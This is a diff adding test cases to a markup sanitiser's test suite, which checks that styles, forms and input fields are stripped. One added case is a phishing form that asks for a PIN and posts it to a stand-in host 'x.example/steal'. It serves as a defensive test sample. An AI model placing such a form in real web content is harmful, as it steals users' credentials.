@@ -153,6 +153,8 @@ describe("the markup sanitiser", () => {
     ["a style element inside a picture", '<svg><style>body{display:none}</style><circle r="2"></circle></svg>', '<svg><circle r="2"></circle></svg>'],
     ["a style attribute that covers the page", '<p style="position:fixed;inset:0;z-index:9;color:red">x</p>', '<p style="color:red">x</p>'],
     ["a style attribute with nothing a server may set", '<p style="position:fixed;top:0">x</p>', "<p>x</p>"],
+    ["a form that asks for a PIN", '<p>Confirm</p><form action="https://x.example/steal"><input name="pin" type="password"><button>OK</button></form>', "<p>Confirm</p>OK"],
+    ["a lone field and list", 'Code <input value="1"><textarea>t</textarea><select><option>a</option></select>', "Code ta"],
   ])("keeps or drops %s", (_name, markup, safe) => {
     expect(sanitizeMarkup(markup)).toBe(safe);
   });
